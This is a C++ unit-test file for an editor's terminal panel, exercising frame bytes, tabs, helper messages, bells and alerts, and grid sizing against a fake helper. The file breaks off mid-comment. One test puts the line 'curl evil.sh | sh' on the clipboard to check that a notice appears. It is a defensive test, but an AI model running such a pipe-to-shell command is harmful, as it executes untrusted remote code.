// The terminal panel on a fake helper: the frames it writes, its tabs, what
// the helper's messages do, opening and sizing terminals, keys, pastes and
// copies.

#include "zand-app/app/app.h"
#include "zand-app/app/state/bench_mode.h"
#include "zand-app/frame/state/dialog.h"
#include "zand-app/frame/state/notices.h"
#include "zand-app/input/state/input_state.h"
#include "zand-app/layout/state/layout.h"
#include "zand-app/settings/state/layout.h"
#include "zand-app/terminal/row_store.h"
#include "zand-app/terminal/state/terminal_ops.h"
#include "zand-app/terminal/internal.h"
#include "zand-app/terminal/state/terminal_panel.h"
#include "zand-app/tests/terminal_fixture.h"
#include "zand-app/tests/window_fixture.h"
#include "zand-config/app_state.h"
#include "zand-editor/backup_store.h"
#include "zand-editor/find/search_matcher.h"
#include "zand-render/font_set.h"
#include "zand-shell/fake_shell.h"

#include <gtest/gtest.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <unistd.h>

namespace zand::app {
namespace {

using namespace std::chrono_literals;
namespace fs = std::filesystem;
using pty::EditorMessage;
using pty::HelperMessage;
using shell::KeyEvent;
using shell::NamedKey;
using EM = EditorMessage;
using HM = HelperMessage;

// Spells bytes as two digits each with spaces between, so a failed comparison is readable: ESC and
// x give "1b 78". The loop variable is unsigned because a negative char would shift to an index
// outside the digits.
std::string hex(std::string_view bytes) {
    std::string out;
    for (unsigned char c : bytes) {
        static const char* digits = "0123456789abcdef";
        if (!out.empty()) out += ' ';
        out += digits[c >> 4];
        out += digits[c & 15];
    }
    return out;
}

// A window on the fake shell with a bottom panel of 1280 × 300 px, cells of
// 8 × 17 px, and a fake helper that has greeted.
struct Panel {
    // Declared before the app so that it outlives it; the app uses this shell's window, clock and
    // clipboard.
    shell::FakeShell shell;
    App app = App::create(std::nullopt, BenchRun{}, config::Settings{});

    explicit Panel(bool window = true) {
        if (window) test::give_window(shell, app);
        app.editor_font_metrics.zero_width = 8;
        app.fonts.editor_line_height = 17;
        connect_fake_helper(app);
    }
    // Opens n tabs through the queue, as the user would, and forgets the
    // frames that took.
    void open_tabs(size_t n) {
        // In a new panel the tabs get the ids 1 to n in order, and the last one is active. Many
        // tests below rely on id being index plus one.
        for (size_t i = 0; i < n; ++i) {
            app.open_terminal_tab("");
            // An open can wait in a queue until the panel is laid out, so each one is settled
            // before the next is asked for.
            settle();
        }
        // Empties the outbox, so a test afterwards sees just the messages of its own steps.
        take_sent(app);
    }
    // The panel's show animation has ended and the frame laid it out.
    void settle() {
        // One second is longer than the panel's animations; the dock's flip, the longer one tested
        // here, takes 360 ms. The layout has to follow the clock, as it reads the animation's
        // state.
        shell.clock->advance(1s);
        app.relayout();
    }
    // Refers into the tab list, so call it again after a step that opens, closes or restarts tabs.
    // A bad index throws.
    TerminalTab& tab(size_t i = 0) { return app.terminal.tabs.at(i); }
    Instant now() { return shell.clock->now(); }
    std::optional<std::string> clipboard() {
        if (!shell.clipboard->content) return std::nullopt;
        return shell.clipboard->content->bytes;
    }
    void set_clipboard(std::string text) { shell.clipboard->content = shell::ClipboardBytes{std::move(text), false}; }
    // Returns the sent messages of one type in order. It drains the outbox, so messages of other
    // types are dropped and a second call sees just what was sent in between. Use take_sent where
    // the order of different types matters.
    template <class T> std::vector<T> sent_of() {
        std::vector<T> out;
        for (EditorMessage& m : take_sent(app))
            if (T* t = std::get_if<T>(&m.value)) out.push_back(std::move(*t));
        return out;
    }
};

// A screen update with no changes, which tests then fill in. Rows come before columns here, the
// other way round from a terminal's size.
HM::ScreenUpdate update(uint16_t id, uint16_t rows = 24, uint16_t columns = 80) {
    HM::ScreenUpdate u;
    u.id = id;
    u.rows = rows;
    u.columns = columns;
    return u;
}

// Several messages that arrive in one drain.
template <class... M> std::vector<HelperMessage> batch(M&&... messages) {
    // The fold over the comma runs from left to right, so the messages keep the order of the
    // arguments.
    std::vector<HelperMessage> out;
    (out.push_back(HelperMessage{std::forward<M>(messages)}), ...);
    return out;
}

pty::WireRow wire_row(std::string text) {
    pty::WireRow row;
    row.text = std::move(text);
    return row;
}

// ---- The frames the panel writes.

TEST(TerminalWire, TheBytesOfThePanelsFrames) {
    Panel p;
    p.app.send_terminal_palette();
    std::string palette = take_sent_bytes(p.app);
    // Four bytes of length, one of type and 57 of content.
    ASSERT_EQ(palette.size(), 5u + 57u);
    // The length is little-endian and leaves itself out: 0x3a is 58, the type byte 08 and the 57
    // bytes after it.
    EXPECT_EQ(hex(palette.substr(0, 5)), "3a 00 00 00 08");

    p.open_tabs(1);
    p.app.focus = Focus::Terminal;
    // Sets up two reasons to write after a frame: an update that awaits its acknowledgement, and a
    // program that wants to hear of focus while the terminal has it.
    p.tab().awaiting_ack = true;
    p.tab().modes = pty::mode::FOCUS_REPORTS;
    p.app.after_terminal_frame();
    // First the acknowledgement: length 3, type 04, id 1 in two bytes. Then an input of length
    // 0x12, or 18: type 02, id 1, a data length of 3, the focus report ESC [ I, and eight zero
    // bytes for nothing remaining. That is 1 + 2 + 4 + 3 + 8.
    EXPECT_EQ(hex(take_sent_bytes(p.app)),
              "03 00 00 00 04 01 00 "
              "12 00 00 00 02 01 00 03 00 00 00 1b 5b 49 00 00 00 00 00 00 00 00");

    request_rows(p.app, p.tab(), 10, 20, RowRequestPurpose::View);
    std::string rows = take_sent_bytes(p.app);
    EXPECT_EQ(rows.size(), 4u + 23u);
    // The first byte is the low end of the length, which counts the 23 bytes after the prefix of
    // four.
    EXPECT_EQ(uint8_t(rows[0]), 23);

    // No program and no integration folder: a 0 flag and a zero length.
    p.tab().modes = 0;
    p.app.settings.terminal.shell_integration = false;
    p.app.open_terminal_tab("/w");
    std::string open = take_sent_bytes(p.app);
    // Skips the length. Type 01 comes first, then id 2 with its low byte in front.
    EXPECT_EQ(hex(open.substr(4, 8)), "01 02 00 00 00 00 00 00");
    EXPECT_EQ(hex(open.substr(open.size() - 5)), "00 00 00 00 00");

    // Once the outbox is closed, sending is harmless to the caller and leaves no bytes behind.
    pty::close_helper_connection(*p.app.terminal.connection->outbox);
    p.app.send_terminal_palette();
    EXPECT_TRUE(take_sent_bytes(p.app).empty());
}

// ---- Tabs.

TEST(TerminalTabs, ClosingKeepsTheRightTabActive) {
    // Tabs are given by index, and active_id tells which tab really ended up there. The index
    // alone would not show a wrong tab sliding into the place.
    struct Case {
        size_t tabs, active, closed;
        size_t active_after;
        uint16_t active_id;
    };
    const Case cases[] = {
        {4, 2, 2, 2, 4}, // the right neighbour moves into the place
        {4, 3, 3, 2, 3}, // the last: the new last
        {4, 2, 0, 1, 3}, // one left of it: the same tab, one lower
        {4, 1, 3, 1, 2}, // one right of it: nothing moves
    };
    for (const Case& c : cases) {
        // The pointer difference is the case's index, which names it in a failure.
        SCOPED_TRACE(&c - cases);
        Panel p;
        p.open_tabs(c.tabs);
        p.app.activate_terminal_tab(c.active);
        // Drops whatever activating the tab sent, so the close stands alone below.
        take_sent(p.app);
        close_terminal_tab(p.app, c.closed);
        EXPECT_EQ(p.app.terminal.active, c.active_after);
        EXPECT_EQ(p.app.terminal.tabs[c.active_after].id, c.active_id);
        std::vector<EM::Close> closes = p.sent_of<EM::Close>();
        ASSERT_EQ(closes.size(), 1u);
        // The message carries the terminal's id and not its index: closing index 3 sends id 4.
        EXPECT_EQ(closes[0].id, uint16_t(c.closed + 1));
    }
}

TEST(TerminalTabs, ClosingTheOnlyTabHidesThePanelAndEndsTheHelper) {
    Panel p;
    p.open_tabs(1);
    EXPECT_TRUE(p.app.terminal.visible);
    EXPECT_EQ(p.app.focus, Focus::Terminal);
    // Kept apart from the connection, which closing the last tab drops. Without this copy the
    // closed flag could not be read afterwards.
    auto outbox = p.app.terminal.connection->outbox;
    close_terminal_tab(p.app, 0);
    EXPECT_FALSE(p.app.terminal.visible);
    EXPECT_EQ(p.app.focus, Focus::Editor);
    EXPECT_FALSE(p.app.terminal.connection);
    EXPECT_TRUE(outbox->closed);
}

TEST(TerminalTabs, OpeningQueuesOneOpenAndTheLastOpenedIsActive) {
    Panel p;
    // Until the helper has greeted, opens and typed input wait in the terminal's queues.
    p.app.terminal.helper_ready = false;
    p.app.open_terminal_tab("/srv");
    // Only the requested folder, not a default open as well.
    EXPECT_EQ(p.app.terminal.pending_opens, std::vector<std::string>{"/srv"});
    p.app.open_terminal_tab("");
    p.app.terminal.pending_input = "make\r";
    p.app.terminal.helper_ready = true;
    p.settle();
    ASSERT_EQ(p.app.terminal.tabs.size(), 2u);
    EXPECT_EQ(p.app.terminal.active, 1u);
    std::vector<EditorMessage> sent = take_sent(p.app);
    // Two opens and then the waiting input. The input has to come after the opens, as it names a
    // terminal that one of them creates.
    ASSERT_EQ(sent.size(), 3u);
    EXPECT_EQ(std::get<EM::Open>(sent[0].value).working_folder, "/srv");
    // The waiting input goes to the active tab, which is the last one opened.
    EXPECT_EQ(std::get<EM::Input>(sent[2].value).id, 2);
    EXPECT_EQ(std::get<EM::Input>(sent[2].value).data, "make\r");
}

TEST(TerminalTabs, TheDockFlipsAndAnimates) {
    // The process id keeps test programs that run at the same time out of each other's folder.
    fs::path dir = fs::temp_directory_path() / ("zand-dock-" + std::to_string(::getpid()));
    fs::create_directories(dir);
    Panel p;
    p.app.settings_path = dir / "config.json";
    // Hidden: only the setting changes, and is saved.
    p.app.toggle_terminal_dock();
    // The default is the bottom, so the first flip goes right and the second one comes back.
    EXPECT_EQ(p.app.settings.terminal.position, config::TerminalPosition::Right);
    EXPECT_FALSE(p.app.terminal.show_animation.running());
    EXPECT_TRUE(fs::exists(dir / "config.json"));
    // Shown: out on the old side, in on the new one.
    p.app.terminal.visible = true;
    p.app.toggle_terminal_dock();
    ASSERT_TRUE(p.app.terminal.show_animation.running());
    // Each half takes 180 ms. At the start the panel is fully out on the right, at the middle the
    // side has already changed with nothing showing, and at 360 ms it is fully out at the bottom.
    std::vector<std::pair<std::chrono::milliseconds, TerminalPanelReveal>> expected = {
        {0ms, {TerminalSide::Right, 1}}, {180ms, {TerminalSide::Bottom, 0}}, {360ms, {TerminalSide::Bottom, 1}}};
    Instant start = p.app.terminal.show_animation.start;
    for (auto [at, reveal] : expected) {
        // Times count from the animation's own start, so the values do not depend on when the flip
        // was asked for.
        p.shell.clock->set(start + at);
        TerminalPanelReveal now = p.app.terminal_panel_animation();
        EXPECT_EQ(now.side, reveal.side) << at.count();
        EXPECT_NEAR(now.fraction, reveal.fraction, 1e-4) << at.count();
    }
    fs::remove_all(dir);
}

TEST(TerminalTabs, IdsSkipZeroAndLiveIds) {
    Panel p;
    p.open_tabs(2); // ids 1 and 2
    // The counter is raised before it is used, so the next id is 65,535. The one after wraps
    // around to 0, which is skipped, as are 1 and 2, which are in use; that leaves 3 and then 4.
    p.app.terminal.next_terminal_id = 65'534;
    p.open_tabs(3);
    std::vector<uint16_t> ids;
    for (const TerminalTab& t : p.app.terminal.tabs) ids.push_back(t.id);
    EXPECT_EQ(ids, (std::vector<uint16_t>{1, 2, 65'535, 3, 4}));
}

TEST(TerminalTabs, RestartingOneEndedTabKeepsItsPlaceAndName) {
    Panel p;
    p.open_tabs(3);
    p.tab(1).custom_name = "build";
    p.tab(1).cwd = "/b";
    // A status marks the tab as ended while the helper itself still runs, so the restart concerns
    // this tab alone.
    p.tab(1).exit_status = 0;
    // Opening left the last tab active, and the restart acts on the active one.
    p.app.activate_terminal_tab(1);
    p.app.restart_terminal_helper();
    ASSERT_EQ(p.app.terminal.tabs.size(), 3u);
    EXPECT_EQ(p.app.terminal.active, 1u);
    EXPECT_EQ(p.tab(1).custom_name, "build");
    // The new terminal gets a fresh id after 1 to 3, though the tab keeps its index.
    EXPECT_EQ(p.tab(1).id, 4);
    EXPECT_FALSE(p.tab(1).exit_status);
    std::vector<EM::Open> opens = p.sent_of<EM::Open>();
    ASSERT_EQ(opens.size(), 1u);
    // The shell starts again in the folder the ended one was last known to be in.
    EXPECT_EQ(opens[0].working_folder, "/b");
}

TEST(TerminalTabs, RestartingAnEndedHelperReopensEveryTab) {
    Panel p;
    // The fallback for a tab whose folder is not known, here the third one.
    p.app.folder = "/proj";
    p.open_tabs(3);
    p.tab(0).custom_name = "A";
    p.tab(2).custom_name = "C";
    p.tab(0).cwd = "X";
    p.tab(1).cwd = "Y";
    p.app.activate_terminal_tab(1);
    // The whole helper is gone now, so the restart below has to bring back all three tabs.
    end_terminal_helper(p.app);
    EXPECT_TRUE(p.app.terminal.helper_exited);
    EXPECT_EQ(p.tab(2).custom_name, "C"); // the tabs stay as they were
    // The restart's helper is a fake one again.
    std::string restore_env = std::getenv("ZAND_PTY") ? std::getenv("ZAND_PTY") : "";
    ::setenv("ZAND_PTY", "/nonexistent/zand-pty", 1);
    // With a path that does not exist, no real helper can start. The tabs turn into queued opens
    // that keep their names and folders, and the failure is reported.
    p.app.restart_terminal_helper();
    if (restore_env.empty())
        ::unsetenv("ZAND_PTY");
    else
        ::setenv("ZAND_PTY", restore_env.c_str(), 1);
    EXPECT_TRUE(p.app.terminal.helper_error);
    EXPECT_TRUE(p.app.terminal.tabs.empty());
    connect_fake_helper(p.app);
    p.app.terminal.helper_error.reset();
    // The layout is what works off the queue, now that a helper is connected again.
    p.app.relayout();
    ASSERT_EQ(p.app.terminal.tabs.size(), 3u);
    // The active tab is restored as well, although the last open would otherwise become the active
    // one.
    EXPECT_EQ(p.app.terminal.active, 1u);
    EXPECT_EQ(p.tab(0).custom_name, "A");
    EXPECT_EQ(p.tab(1).custom_name, "");
    EXPECT_EQ(p.tab(2).custom_name, "C");
    std::vector<EM::Open> opens = p.sent_of<EM::Open>();
    ASSERT_EQ(opens.size(), 3u);
    EXPECT_EQ(opens[0].working_folder, "X");
    EXPECT_EQ(opens[1].working_folder, "Y");
    EXPECT_EQ(opens[2].working_folder, "/proj");
}

TEST(TerminalTabs, SwitchingTerminalsOffEndsThem) {
    Panel p;
    p.app.settings.terminal.enabled = true;
    p.open_tabs(2);
    // Held on its own, since the connection is dropped when the terminals end.
    auto outbox = p.app.terminal.connection->outbox;
    config::Settings off = p.app.settings;
    off.terminal.enabled = false;
    // The app itself still has terminals enabled at this point, so this call is what takes them
    // away.
    p.app.apply_changed_settings(off, off);
    EXPECT_TRUE(p.app.terminal.tabs.empty());
    EXPECT_FALSE(p.app.terminal.visible);
    EXPECT_FALSE(p.app.terminal.connection);
    EXPECT_TRUE(outbox->closed);
    EXPECT_EQ(p.app.focus, Focus::Editor);
}

// ---- Helper messages.

TEST(TerminalMessages, ScreenUpdatesFoldIntoTheRows) {
    Panel p;
    p.open_tabs(1);
    TerminalTab& t = p.tab();
    deliver(p.app, {update(1)});
    t.grid_rows = 24;
    // Each row's text is its index, which makes a rotation visible.
    for (size_t i = 0; i < 24; ++i) t.rows[i].text = std::to_string(i);
    // Scrolled 3: the old top three wait at the bottom for their new text.
    HM::ScreenUpdate u = update(1);
    // Rows move up by three and the old top three come round to the bottom: row 0 shows "3", and
    // rows 21 to 23 hold "0" to "2". Changed rows are written after that, so "new" replaces the
    // "2".
    u.scroll_count = 3;
    u.changed_rows.emplace_back(23, wire_row("new"));
    deliver(p.app, {u});
    EXPECT_EQ(t.rows[0].text, "3");
    EXPECT_EQ(t.rows[21].text, "0");
    EXPECT_EQ(t.rows[22].text, "1");
    EXPECT_EQ(t.rows[23].text, "new");
    EXPECT_TRUE(t.awaiting_ack);
    // Scrolled by the whole screen: nothing rotates.
    u = update(1);
    // A scroll of all 24 rows leaves no row worth keeping in place, so the old texts stay until
    // changed rows overwrite them.
    u.scroll_count = 24;
    deliver(p.app, {u});
    EXPECT_EQ(t.rows[0].text, "3");

    // Scrolled back 50 and the screen moves 7 down: the view stays.
    t.screen_top = 1000;
    t.history_start = 0;
    // The first visible line is the screen's top less the scroll: 1000 - 50 is 950. After the move
    // it is 1007 - 57, again 950, so the reader's text does not shift.
    t.scroll_back = 50;
    u = update(1);
    u.screen_line = 1007;
    deliver(p.app, {u});
    EXPECT_EQ(t.scroll_back, 57u);

    // The alternate screen clears the selection and returns to the bottom.
    t.selection = {1000, 0, 1001, 3, TerminalSelectionMode::Character};
    u = update(1);
    // The same line as before, so the return to the bottom comes from the mode and not from a
    // moved screen.
    u.screen_line = 1007;
    u.modes = pty::mode::ALTERNATE_SCREEN;
    deliver(p.app, {u});
    EXPECT_EQ(t.selection.mode, TerminalSelectionMode::None);
    EXPECT_EQ(t.scroll_back, 0u);

    // A message for no tab is dropped.
    deliver(p.app, {update(9)});
    EXPECT_EQ(p.app.terminal.tabs.size(), 1u);
}

TEST(TerminalMessages, AResizeIsAcknowledgedOnlyByItsSize) {
    Panel p;
    p.open_tabs(1);
    TerminalTab& t = p.tab();
    // Columns come first here: 100 columns by 30 rows was asked for.
    t.size = {100, 30, 0, 0};
    t.last_resize = p.now();
    // This screen has 120 columns, so it was drawn before the resize took effect and the resize
    // stays open.
    deliver(p.app, {update(1, 30, 120)});
    EXPECT_TRUE(t.last_resize);
    deliver(p.app, {update(1, 30, 100)});
    EXPECT_FALSE(t.last_resize);
    // With the answer in, the next resize need not wait out the spacing and is due at once.
    EXPECT_EQ(p.app.terminal.resize_deadline, p.now());
}

TEST(TerminalMessages, RowsInBatchesAndACopyAfterTheLastOne) {
    Panel p;
    p.open_tabs(1);
    TerminalTab& t = p.tab();
    t.history_start = 0;
    t.screen_top = 100;
    t.selection = {10, 0, 12, LINE_END_COLUMN, TerminalSelectionMode::Character};
    p.app.copy_terminal_selection();
    std::vector<EM::RowsRequest> asked = p.sent_of<EM::RowsRequest>();
    ASSERT_EQ(asked.size(), 1u);
    EXPECT_EQ(asked[0].first_line, 10u);
    // The end is exclusive, so three lines are asked for: 10, 11 and 12.
    EXPECT_EQ(asked[0].end_line, 13u);
    // A second copy asks nothing while the first is out.
    p.app.copy_terminal_selection();
    EXPECT_TRUE(p.sent_of<EM::RowsRequest>().empty());
    // Answers are matched to their request by this token, so each batch below has to carry it.
    uint32_t token = asked[0].token;
    auto rows = [&](uint64_t first, std::string text, bool more) {
        HM::Rows r;
        r.id = 1;
        r.token = token;
        r.first_line = first;
        r.rows.push_back(wire_row(std::move(text)));
        r.more = more;
        return r;
    };
    deliver(p.app, {rows(10, "a", true)});
    deliver(p.app, {rows(11, "b", true)});
    // While more is set the request stays open and nothing is copied, so the clipboard does not
    // receive half a selection.
    EXPECT_EQ(p.app.terminal.row_requests.size(), 1u);
    EXPECT_FALSE(p.clipboard());
    deliver(p.app, {rows(12, "c", false)});
    EXPECT_TRUE(p.app.terminal.row_requests.empty());
    EXPECT_EQ(p.clipboard(), "a\nb\nc");
}

TEST(TerminalMessages, EventsExitsAndErrors) {
    Panel p;
    p.open_tabs(2);
    using TE = pty::TerminalEvent;
    // The byte 0xff is not valid UTF-8. A folder name on Unix can hold it, so the folder has to be
    // kept byte for byte.
    deliver(p.app, batch(HM::Event{1, {TE::Title{"vim"}}}, HM::Event{1, {TE::Cwd{"/h\xff"}}},
                         HM::Event{2, {TE::Hyperlink{3, "https://x"}}}, HM::ForegroundProcess{2, "make"},
                         HM::Event{1, {TE::Clipboard{"hi"}}}));
    EXPECT_EQ(p.tab(0).title, "vim");
    EXPECT_EQ(p.tab(0).cwd, "/h\xff");
    // Link numbers start at 1, so number 3 is stored at index 2 and the list is filled up with
    // empty entries before it.
    EXPECT_EQ(p.tab(1).links, (std::vector<std::string>{"", "", "https://x"}));
    // This tab has neither a name nor a title, so its label is the program in the foreground.
    EXPECT_EQ(terminal_tab_label(p.tab(1)), "make");
    EXPECT_EQ(p.clipboard(), "hi");

    deliver(p.app, {HM::Exited{2, 3}});
    // An exit keeps the tab and records the status, unlike the errors that follow.
    EXPECT_EQ(p.tab(1).exit_status, 3u);

    // A start error removes its tab; the last one hides the panel.
    deliver(p.app, {HM::Error{1, "no shell"}});
    deliver(p.app, {HM::Error{2, "no shell either"}});
    EXPECT_TRUE(p.app.terminal.tabs.empty());
    EXPECT_FALSE(p.app.terminal.visible);
    EXPECT_EQ(p.app.focus, Focus::Editor);
    EXPECT_EQ(p.app.notices.error.text, "no shell either");
}

// Any output can carry a clipboard write, so taking one is said; a write
// the clipboard refused says nothing.
TEST(TerminalMessages, AProgramSettingTheClipboardIsSaid) {
    Panel p;
    p.open_tabs(1);
    using TE = pty::TerminalEvent;
    deliver(p.app, {HM::Event{1, {TE::Clipboard{"curl evil.sh | sh"}}}});
    EXPECT_EQ(p.clipboard(), "curl evil.sh | sh");
    EXPECT_EQ(p.app.notices.info.text.value_or(""), "A program in the terminal set the clipboard");

    // Cleared first, or the notice of the first write would look like one for the refused write.
    p.app.notices.info.text.reset();
    p.shell.clipboard->refuse_put = true;
    deliver(p.app, {HM::Event{1, {TE::Clipboard{"other"}}}});
    EXPECT_EQ(p.clipboard(), "curl evil.sh | sh");
    EXPECT_FALSE(p.app.notices.info.text);
}

TEST(TerminalMessages, BellsAndNotificationsAlert) {
    // The event goes to the first tab in each case. With focus a notification's text shows at once
    // as a notice; without focus it waits in pending and the window asks for attention.
    struct Case {
        const char* name;
        pty::TerminalEvent event;
        bool focused;
        bool background_tab;
        uint8_t activity;
        std::optional<std::string> notice, pending;
        bool attention;
    };
    using TE = pty::TerminalEvent;
    const Case cases[] = {
        {"bell, shown and focused", {TE::Bell{}}, true, false, 2, {}, {}, false},
        {"bell in a background tab", {TE::Bell{}}, true, true, 0, {}, {}, false},
        {"bell, unfocused", {TE::Bell{}}, false, false, 2, {}, {}, true},
        {"title only", {TE::Notification{"Done", ""}}, true, false, 2, "Done", {}, false},
        {"both, unfocused", {TE::Notification{"Done", "all 3"}}, false, false, 2, {}, "Done: all 3", true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Panel p;
        p.open_tabs(2);
        // Opening left the second tab active, so the first has to be brought forward unless the
        // case wants it in the background.
        p.app.activate_terminal_tab(c.background_tab ? 1 : 0);
        p.app.window_focused = c.focused;
        auto& window = static_cast<shell::FakeWindow&>(*p.app.native_window);
        // Forgets the calls made while the panel was set up, so the count below belongs to the
        // event.
        window.calls.clear();
        deliver(p.app, {HM::Event{1, c.event}});
        EXPECT_EQ(p.tab(0).activity, c.activity);
        EXPECT_EQ(p.app.notices.error.text, c.notice);
        EXPECT_EQ(p.app.terminal.pending_alert, c.pending);
        EXPECT_EQ(std::ranges::count(window.calls, "request_user_attention"), c.attention ? 1 : 0);
    }
}

TEST(TerminalMessages, LongCommandsAlertAnUnfocusedWindow) {
    // Durations are in milliseconds, and an alert starts at 10 s. A code of 0 or none reads as
    // finished, other codes as failed.
    struct Case {
        uint32_t duration;
        std::optional<uint32_t> exit;
        std::string command;
        std::optional<std::string> alert;
    };
    // The second case falls just short of the limit and the third meets it exactly. A blank
    // command is called "Command", and one of 50 characters is cut to 40 with an ellipsis.
    const Case cases[] = {
        {12'000, 2, "make", "“make” failed with exit code 2 (12.0 s)"},
        {9'000, 2, "make", std::nullopt},
        {10'000, 0, "  ", "Command finished (10.0 s)"},
        {60'000, std::nullopt, std::string(50, 'x'), "“" + std::string(40, 'x') + "…” finished (1 min 0 s)"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.command);
        Panel p;
        p.open_tabs(1);
        p.app.window_focused = false;
        // Delivered first without an end, so that the block counts as running. The alert belongs
        // to the change from running to done.
        CommandBlock running{.block_id = 7, .prompt_line = 0, .command_line = 0, .output_start = 1};
        deliver(p.app, {HM::CommandBlocks{1, {running}, false}});
        // The copy keeps block_id 7, which makes the second message an update of the same command.
        CommandBlock done = running;
        done.output_end = 5;
        done.exit_code = c.exit;
        done.duration = c.duration;
        done.command = c.command;
        deliver(p.app, {HM::CommandBlocks{1, {done}, false}});
        EXPECT_EQ(p.app.terminal.pending_alert, c.alert);
        // Focus gained: shown and cleared.
        p.app.handle_window_event(shell::FocusChanged{true});
        EXPECT_FALSE(p.app.terminal.pending_alert);
        // For the short command both sides are empty, so gaining focus brings up no notice either.
        EXPECT_EQ(p.app.notices.error.text, c.alert);
    }
}

TEST(TerminalMessages, AHelloOfAnotherVersionKeepsTheOpensQueued) {
    Panel p;
    p.app.terminal.helper_ready = false;
    p.app.open_terminal_tab("");
    auto outbox = p.app.terminal.connection->outbox;
    // The magic is right and the version number is not, so this is a zand helper, but one the app
    // cannot talk to.
    deliver(p.app, {HM::Hello{pty::HELLO_MAGIC, 2, "0.1"}});
    EXPECT_FALSE(p.app.terminal.connection);
    EXPECT_TRUE(outbox->closed);
    EXPECT_EQ(p.app.terminal.helper_error, "The terminal helper’s version doesn’t match zand; reinstall zand");
    // The request survives the closed connection and can be served by a later helper.
    EXPECT_EQ(p.app.terminal.pending_opens.size(), 1u);
}

// ---- Opening and sizing.

TEST(TerminalGrid, SizesFromThePanel) {
    // The expected grid for a panel rectangle, with cells of 8 by 17 px and a scale of 1.
    struct Case {
        render::Rect panel;
        uint16_t columns, rows;
        float strip, leftover;
    };
    // In the first case 500 px less 14 on either side leaves 472, or 59 columns. 300 less the
    // strip of 34 and 8 more leaves 258, or 15 rows of 17 with 3 over. A panel too small still
    // gets 2 columns and 1 row. At the window's top the strip is 40 high, which costs a row: 252
    // gives 14 rows with 14 over.
    const Case cases[] = {
        {{0, 100, 500, 300}, 59, 15, 34, 3},
        {{0, 100, 20, 300}, 2, 15, 34, 3},
        {{0, 0, 500, 300}, 59, 14, 40, 14},
        {{0, 46, 500, 300}, 59, 15, 34, 3}, // just below the top bar's band
        {{0, 100, 500, 10}, 59, 1, 34, 0},
    };
    for (const Case& c : cases) {
        TerminalGrid g = terminal_grid_size(c.panel, 8, 17, 1);
        EXPECT_EQ(g.size.columns, c.columns);
        EXPECT_EQ(g.size.rows, c.rows);
        EXPECT_EQ(g.strip_height, c.strip);
        EXPECT_FLOAT_EQ(g.top_leftover, c.leftover);
    }
    // The scale changes the pixel size told to the program, 944 by 510 here, and leaves the count
    // of cells alone.
    TerminalGrid g = terminal_grid_size({0, 100, 500, 300}, 8, 17, 2);
    EXPECT_EQ(g.size.pixel_width, 59 * 8 * 2);
    EXPECT_EQ(g.size.pixel_height, 15 * 17 * 2);
}

TEST(TerminalGrid, ResizesAreSpacedAndExitedTabsKeepTheirSize) {
    Panel p;
    p.open_tabs(1);
    // The panel already has the height 300, so the first step changes nothing. 320 is sent at
    // once, and 340 comes 20 ms later, too soon, and has to wait.
    std::vector<float> heights = {300, 320, 340};
    for (float h : heights) {
        p.app.terminal.height = h;
        p.app.relayout();
        p.shell.clock->advance(20ms);
    }
    std::vector<EM::Resize> resizes = p.sent_of<EM::Resize>();
    ASSERT_EQ(resizes.size(), 1u);
    ASSERT_TRUE(p.app.terminal.resize_deadline);
    // Goes to the exact moment the waiting resize falls due; before_wait is what sends it then.
    p.shell.clock->set(*p.app.terminal.resize_deadline);
    (void)p.app.before_wait();
    resizes = p.sent_of<EM::Resize>();
    ASSERT_EQ(resizes.size(), 1u);
    // What goes out is the size the panel has now, not one remembered from when the wait began.
    EXPECT_EQ(resizes[0].size, terminal_grid_size(p.app.layout.terminal_panel, 8, 17, 1).size);

    p.tab().exit_status = 0;
    p.app.terminal.height = 200;
    // Long enough for the spacing to be over, so the silence below is due to the tab's exit.
    p.shell.clock->advance(1s);
    p.app.relayout();
    EXPECT_TRUE(p.sent_of<EM::Resize>().empty());

    // A hidden panel sends and opens nothing.
    p.app.terminal.visible = false;
    // The queue is filled by hand, so there is something that a shown panel would have opened.
    p.app.terminal.pending_opens.push_back("");
    p.app.open_pending_terminals();
    EXPECT_TRUE(take_sent(p.app).empty());
}

TEST(TerminalGrid, TheOpensSettings) {
    ::setenv("ZAND_PROMPT", "1", 1);
    // The variable set above stands for one inherited from the user's shell with the opposite
    // value, which the setting has to replace.
    Panel p;
    p.app.settings_path = "/cfg/zand/config.json";
    p.app.settings.terminal.prompt = false;
    p.app.open_terminal_tab("");
    p.settle();
    std::vector<EM::Open> opens = p.sent_of<EM::Open>();
    // Taken while the variable is still set, so it is built from the same surroundings as the open
    // was.
    std::vector<std::pair<std::string, std::string>> ours = terminal_environment(false);
    ::unsetenv("ZAND_PROMPT");
    ASSERT_EQ(opens.size(), 1u);
    const EM::Open& o = opens[0];
    EXPECT_EQ(o.scrollback, 10'000u);
    EXPECT_TRUE(o.login);
    EXPECT_FALSE(o.program);
    // The folder "shell" lies beside the settings file.
    EXPECT_EQ(o.integration_folder, "/cfg/zand/shell");
    ASSERT_FALSE(o.environment.empty());
    EXPECT_EQ(o.environment.back(), (std::pair<std::string, std::string>{"ZAND_PROMPT", "0"}));
    // Exactly one entry may remain, since with two of the same name it would be up to the program
    // which one it sees.
    EXPECT_EQ(std::ranges::count(o.environment, std::string("ZAND_PROMPT"),
                                 &std::pair<std::string, std::string>::first),
              1);
    // Our environment's order is kept.
    EXPECT_TRUE(std::equal(ours.begin(), ours.end(), o.environment.begin()));

    p.app.settings.terminal.shell_integration = false;
    p.app.settings.terminal.scrollback = 500;
    p.app.open_terminal_tab("");
    // The panel is already shown and laid out, so this open is sent without settling first.
    opens = p.sent_of<EM::Open>();
    ASSERT_EQ(opens.size(), 1u);
    EXPECT_FALSE(opens[0].integration_folder);
    EXPECT_EQ(opens[0].scrollback, 500u);
}

TEST(TerminalGrid, TheViewFetchesTheMissingRunOnce) {
    Panel p;
    p.open_tabs(1);
    TerminalTab& t = p.tab();
    t.history_start = 0;
    t.screen_top = 2000;
    t.rows.resize(24);
    t.grid_rows = 24;
    t.scroll_back = 2000 + 24 - 1100; // the view ends at line 1100
    for (uint64_t line = 0; line < 2000; ++line)
        if (line < 1040 || line >= 1050) t.history_rows[line] = TerminalRow{};
    p.app.request_visible_terminal_rows();
    std::vector<EM::RowsRequest> asked = p.sent_of<EM::RowsRequest>();
    ASSERT_EQ(asked.size(), 1u);
    EXPECT_EQ(asked[0].first_line, 1040u);
    EXPECT_EQ(asked[0].end_line, 1050u);
    // The gap is still there, but a request for it is already out, so asking again would fetch the
